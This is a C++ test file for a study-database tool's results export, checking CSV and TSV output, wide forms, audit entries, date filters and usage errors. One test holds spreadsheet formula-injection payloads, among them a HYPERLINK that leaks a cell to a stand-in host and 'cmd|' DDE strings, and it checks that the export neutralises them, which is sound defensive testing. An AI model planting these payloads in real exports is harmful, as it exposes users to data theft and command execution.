// ardeno results on both kinds of study database, with the same expected rows:
// CSV that Python's csv module reads back to the stored values, whatever the
// answers hold; the long and wide forms with every value kept (a repeated item,
// audit entries over several days), each time with its offset, its UTC and the
// session's zone; the filters, and the usage errors.
#include <gtest/gtest.h>

#include <sstream>

#include "platform/json_text.h"
#include "tests/e2e/sample_study.h"
#include "tests/support/server_kinds.h"

namespace ardeno::testing {
namespace {

// Prints what Python's csv module reads from standard input as one JSON list of rows.
constexpr const char* kReadCsv =
    "import csv, io, json, sys\n"
    "data = sys.stdin.buffer.read().decode('utf-8')\n"
    "print(json.dumps(list(csv.reader(io.StringIO(data, newline='')))))\n";
// The rows the test names, as JSON: a list of lists of texts on standard input.
constexpr const char* kToJson =
    "import json, sys\nprint(json.dumps(json.loads(sys.stdin.read())))\n";

// The wide form's columns before the items, and the items of the sample
// protocol in its question order ("end" items take no answer).
const std::vector<std::string> kWideHead = {
    "participant",  "questionnaire",    "session",       "session_begin", "session_begin_utc",
    "session_begin_flag", "time_zone", "protocol_version", "clock_suspect", "uploaded_utc"};
// The order matters, because the wide form's header is compared with this list cell by cell. An
// item added to the sample protocol has to be added here at the same place.
const std::vector<std::string> kProtocolItems = {
    "M0", "M1", "M2", "M3", "M3W", "M4", "M5", "M6", "E1", "E2", "E3", "E4", "E5",
    "C1", "C2", "K1", "K2", "K3", "N1", "N2", "N3", "A1"};

class ResultsCommandTest : public ::testing::TestWithParam<studydb::ServerKind> {
 protected:
  ResultsCommandTest() : sample(AvailableKind(GetParam())) {
    sample.study().connection().Execute(
        "INSERT INTO tbl_DeviceSession (SessionID, ProtocolId, UniqueName, BeginTime, EndTime, "
        "ParticipantCode, SourceQuestionnaire) VALUES "
        "(1, 1, 'u1', '2024-03-05 07:30:00', '2024-03-05 07:40:00', 'P101', 'Morning'), "
        "(2, 1, 'u2', '2024-03-06 20:00:00', '2024-03-06 20:05:00', 'P102', 'Evening'), "
        "(3, 1, 'u3', '2024-03-06 21:00:00', '2024-03-06 21:00:00', 'P101', 'Alarm Audit')");
    // The participants live on UTC: the handheld's times are the instants.
    sample.study().connection().Execute("DELETE FROM tbl_ParticipantZone");
    sample.study().connection().Execute(
        "INSERT INTO tbl_ParticipantZone (ParticipantCode, TimeZone) VALUES ('P101', 'UTC'), "
        "('P102', 'UTC')");
    const std::vector<std::pair<std::string, std::string>> answers = {
        {"M1", "it's"}, {"M2", "a, b"}, {"M3", "say \"hi\""}, {"M4", "two\nlines\r\nend"},
        {"M5", "café é"}};
    for (const auto& [item, answer] : answers) {
      sample.study().connection().Execute(
          "INSERT INTO tbl_Result (SessionID, ResultTime, Item, result) VALUES (1, "
          "'2024-03-05 07:31:00', ?, ?)",
          {item, answer});
    }
    // M2 again: the participant went back and answered anew. The audit
    // session of one HotSync holds entries of three days.
    sample.study().connection().Execute(
        "INSERT INTO tbl_Result (SessionID, ResultTime, Item, result) VALUES "
        "(1, '2024-03-05 07:33:00', 'M2', 'second'), "
        "(2, '2024-03-06 20:01:00', 'E1', '4'), (2, '2024-03-06 20:02:00', 'E2', NULL), "
        "(3, '2024-03-05 07:29:00', 'Morning - Alarm sounded', 'x'), "
        "(3, '2024-03-06 19:59:00', 'Evening - Alarm sounded', 'y'), "
        "(3, '2024-03-07 07:29:00', 'Morning - Alarm missed', 'z')");
  }
  void SetUp() override { ARDENO_SKIP_WITHOUT_SERVER(GetParam()); }

  std::string Python(const char* program, const std::string& input) {
    ProcessOptions options;
    options.input = input;
    const ProcessResult run = RunProcess({"/usr/bin/env", "python3", "-c", program}, options);
    // The check is an EXPECT because the fatal ASSERT forms can only be used in functions that
    // return nothing.
    EXPECT_EQ(run.exitStatus, 0) << run.err;
    return run.out;
  }

  ProcessResult Run(std::vector<std::string> options) {
    // The command and the folder go in front, so callers pass only the options that follow them.
    // The vector is taken by value and the caller's list stays unchanged.
    options.insert(options.begin(), {"results", sample.folder().string()});
    return sample.Ardeno(options);
  }
  // For calls that must succeed. Tests of errors use Run, which leaves the status and the messages
  // to them.
  std::string Results(const std::vector<std::string>& options) {
    const ProcessResult run = Run(options);
    EXPECT_EQ(run.exitStatus, 0) << run.err;
    return run.out;
  }
  // The tab-separated lines, each split at its tabs.
  static std::vector<std::vector<std::string>> Lines(const std::string& tsv) {
    std::vector<std::vector<std::string>> lines;
    std::istringstream in(tsv);
    // Splitting at line ends is sound only for the tab-separated form, which writes a line break
    // inside an answer as a backslash and a letter. In CSV the answer to M4 would fall apart into
    // several lines.
    for (std::string line; std::getline(in, line);) {
      auto& fields = lines.emplace_back();
      std::istringstream cells(line);
      for (std::string cell; std::getline(cells, cell, '\t');) fields.push_back(cell);
      // getline yields no cell after a last tab, so an empty last field is added by hand. For "a",
      // tab, "b", tab the loop gives two cells and this makes it three.
      if (!line.empty() && line.back() == '\t') fields.emplace_back();
    }
    return lines;
  }

  SampleStudy sample;
};
ARDENO_ON_BOTH_SERVER_KINDS(ResultsCommandTest);

TEST_P(ResultsCommandTest, PythonReadsTheCsvBackToTheStoredValues) {
  const std::string csv = Results({"--participant", "P101"});
  const std::string begin = "\"2024-03-05T07:30:00+00:00\", \"2024-03-05T07:30:00Z\", \"\"";
  // No HotSync stored these sessions: no protocol version, suspect clock or upload time.
  const std::string session = ", \"UTC\", \"\", \"\", \"\"";
  const auto row = [&](const char* item, const char* answer, const char* time) {
    return std::string(", [\"P101\", \"Morning\", \"1\", ") + begin + ", \"" + item + "\", " +
           answer + ", \"2024-03-05T" + time + "+00:00\", \"2024-03-05T" + time + "Z\", \"\"" +
           session + "]";
  };
  const std::string expected =
      "[[\"participant\", \"questionnaire\", \"session\", \"session_begin\", "
      "\"session_begin_utc\", \"session_begin_flag\", \"item\", \"answer\", \"answer_time\", "
      "\"answer_time_utc\", \"answer_time_flag\", \"time_zone\", \"protocol_version\", "
      "\"clock_suspect\", \"uploaded_utc\"]" +
      row("M1", "\"it's\"", "07:31:00") + row("M2", "\"a, b\"", "07:31:00") +
      row("M3", "\"say \\\"hi\\\"\"", "07:31:00") + row("M4", "\"two\\nlines\\r\\nend\"", "07:31:00") +
      row("M5", "\"caf\\u00e9 \\u00e9\"", "07:31:00") + row("M2", "\"second\"", "07:33:00") + "]";
  EXPECT_EQ(Python(kReadCsv, csv), Python(kToJson, expected)) << csv;
  EXPECT_NE(csv.find("\r\n"), std::string::npos);
}

// Free-text answers a spreadsheet would run as formulas open as text; numbers
// stay numbers; --raw gives the bytes as stored.
TEST_P(ResultsCommandTest, AnswersThatReadAsFormulasOpenAsText) {
  const struct {
    const char* answer;
    const char* guarded;
  } cases[] = {
      {"=HYPERLINK(\"http://x.example/?leak=\"&B2,\"Click\")",
       "'=HYPERLINK(\"http://x.example/?leak=\"&B2,\"Click\")"},
      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
      {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3"},
      {"\tindented", "'\tindented"},
      {"-9999", "-9999"},
      {"+4.5e1", "+4.5e1"},
      {"plain = text", "plain = text"},
  };
  for (const auto& c : cases) {
    sample.study().connection().Execute(
        "INSERT INTO tbl_Result (SessionID, ResultTime, Item, result) VALUES (2, "
        "'2024-03-06 20:03:00', 'E9', ?)",
        {c.answer});
  }
  const char* readAnswers =
      "import csv, json, sys\n"
      "rows = list(csv.DictReader(sys.stdin))\n"
      "print(json.dumps([r['answer'] for r in rows if r['item'] == 'E9']))\n";
  std::string guarded = "[", raw = "[";
  for (const auto& c : cases) {
    const char* separator = guarded.size() > 1 ? ", " : "";
    guarded += separator + platform::JsonString(c.guarded);
    raw += separator + platform::JsonString(c.answer);
  }
  const auto json = [&](const std::string& list) { return Python(kToJson, list + "]"); };
  EXPECT_EQ(Python(readAnswers, Results({"--participant", "P102"})), json(guarded));
  EXPECT_EQ(Python(readAnswers, Results({"--participant", "P102", "--raw"})), json(raw));
}

TEST_P(ResultsCommandTest, FiltersPickEachRowByItsOwnTime) {
  // Each row as its session and item; P101's rows sort before P102's, each
  // participant's by time.
  using Picked = std::vector<std::string>;
  const struct {
    std::vector<std::string> options;
    Picked rows;
  } cases[] = {
      {{}, {"1 M1", "1 M2", "1 M3", "1 M4", "1 M5", "1 M2", "2 E1", "2 E2"}},
      {{"--participant", "P102"}, {"2 E1", "2 E2"}},
      {{"--participant", "p102"}, {"2 E1", "2 E2"}},
      {{"--from", "2024-03-06"}, {"2 E1", "2 E2"}},
      {{"--to", "2024-03-05"}, {"1 M1", "1 M2", "1 M3", "1 M4", "1 M5", "1 M2"}},
      {{"--audit"},
       {"3 Morning - Alarm sounded", "1 M1", "1 M2", "1 M3", "1 M4", "1 M5", "1 M2",
        "3 Evening - Alarm sounded", "3 Morning - Alarm missed", "2 E1", "2 E2"}},
      // The audit session began on the 6th; its entries count on their own days.
      {{"--audit", "--from", "2024-03-07"}, {"3 Morning - Alarm missed"}},
      {{"--audit", "--from", "2024-03-05", "--to", "2024-03-05"},
       {"3 Morning - Alarm sounded", "1 M1", "1 M2", "1 M3", "1 M4", "1 M5", "1 M2"}},
  };
  for (const auto& c : cases) {
    std::vector<std::string> options = c.options;
    options.insert(options.end(), {"--format", "tsv"});
    const auto lines = Lines(Results(options));
    Picked rows;
    for (std::size_t i = 1; i < lines.size(); ++i) rows.push_back(lines[i][2] + " " + lines[i][6]);
    EXPECT_EQ(rows, c.rows) << ::testing::PrintToString(c.options);
  }
}

TEST_P(ResultsCommandTest, WideFormKeepsEveryAnswerInTheProtocolsOrder) {
  std::vector<std::string> header = kWideHead;
  for (const std::string& item : kProtocolItems) {
    header.push_back(item);
    if (item == "M2") header.push_back("M2_2");
  }
  const auto column = [&](const std::string& name) {
    return static_cast<std::size_t>(std::find(header.begin(), header.end(), name) - header.begin());
  };
  const auto lines = Lines(Results({"--wide", "--format", "tsv"}));
  ASSERT_EQ(lines.size(), 3u);
  EXPECT_EQ(lines[0], header);
  std::vector<std::string> first(header.size(), "\\N");
  first[0] = "P101", first[1] = "Morning", first[2] = "1";
  first[3] = "2024-03-05T07:30:00+00:00", first[4] = "2024-03-05T07:30:00Z";
  first[6] = "UTC";
  first[column("M1")] = "it's";
  first[column("M2")] = "a, b";
  first[column("M2_2")] = "second";
  first[column("M3")] = "say \"hi\"";
  first[column("M4")] = "two\\nlines\\r\\nend";
  first[column("M5")] = "café é";
  std::vector<std::string> second(header.size(), "\\N");
  second[0] = "P102", second[1] = "Evening", second[2] = "2";
  second[3] = "2024-03-06T20:00:00+00:00", second[4] = "2024-03-06T20:00:00Z";
  second[6] = "UTC";
  second[column("E1")] = "4";
  EXPECT_EQ(lines[1], first);
  EXPECT_EQ(lines[2], second);

  // The columns stay the same whatever the filter picks.
  EXPECT_EQ(Lines(Results({"--wide", "--format", "tsv", "--participant", "P102"}))[0], header);
}

TEST_P(ResultsCommandTest, WideFormGivesEachAuditEntryARowOfItsOwn) {
  const auto lines = Lines(Results({"--wide", "--audit", "--format", "tsv", "--from",
                                    "2024-03-06"}));
  ASSERT_EQ(lines.size(), 4u);
  const std::vector<std::string> tail = {"audit_entry", "audit_time", "audit_time_utc",
                                         "audit_time_flag", "audit_value"};
  ASSERT_EQ(std::vector<std::string>(lines[0].end() - 5, lines[0].end()), tail);
  const auto end = [](const std::vector<std::string>& line) {
    return std::vector<std::string>(line.end() - 5, line.end());
  };
  EXPECT_EQ(std::vector<std::string>(lines[1].begin(), lines[1].begin() + 7),
            (std::vector<std::string>{"P101", "Alarm Audit", "3", "2024-03-06T21:00:00+00:00",
                                      "2024-03-06T21:00:00Z", "\\N", "UTC"}));
  EXPECT_EQ(end(lines[1]),
            (std::vector<std::string>{"Evening - Alarm sounded", "2024-03-06T19:59:00+00:00",
                                      "2024-03-06T19:59:00Z", "\\N", "y"}));
  EXPECT_EQ(end(lines[2]),
            (std::vector<std::string>{"Morning - Alarm missed", "2024-03-07T07:29:00+00:00",
                                      "2024-03-07T07:29:00Z", "\\N", "z"}));
  EXPECT_EQ(lines[3][2], "2");
  EXPECT_EQ(end(lines[3]), (std::vector<std::string>{"\\N", "\\N", "\\N", "\\N", "\\N"}));
}

TEST_P(ResultsCommandTest, WrongFiltersAreUsageErrorsAndAnEmptyPickIsSaid) {
  // The cases cover a text that is no date, a day that 2024 lacks even as a leap year, an unknown
  // format and option, an unknown and an empty participant, and limits in the wrong order. Each
  // message must name what was wrong.
  const struct {
    std::vector<std::string> options;
    const char* says;
  } cases[] = {
      {{"--from", "5 March"}, "--from takes a day of the calendar"},
      {{"--to", "2024-02-30"}, "--to takes a day of the calendar"},
      {{"--format", "xlsx"}, "xlsx"},
      {{"--wider"}, "--wider"},
      {{"--participant", "NOBODY"}, "no participant NOBODY"},
      {{"--participant", ""}, "--participant is empty"},
      {{"--from", "2024-03-07", "--to", "2024-03-06"}, "--from 2024-03-07 is after --to"},
  };
  for (const auto& c : cases) {
    const ProcessResult run = Run(c.options);
    EXPECT_EQ(run.exitStatus, 2) << c.says;
    EXPECT_NE(run.err.find(c.says), std::string::npos) << run.err;
    // Nothing may reach standard output on an error, so a redirected file does not end up looking
    // like a result.
    EXPECT_EQ(run.out, "");
  }
  // A filter that is valid but matches nothing is no error. The status stays 0, the remark goes to
  // standard error, and the output is the header line alone.
  const ProcessResult empty = Run({"--from", "2030-01-01"});
  EXPECT_EQ(empty.exitStatus, 0) << empty.err;
  EXPECT_NE(empty.err.find("the filter matches nothing"), std::string::npos) << empty.err;
  EXPECT_EQ(Lines(empty.out).size(), 1u);
}

}  // namespace
}  // namespace ardeno::testing
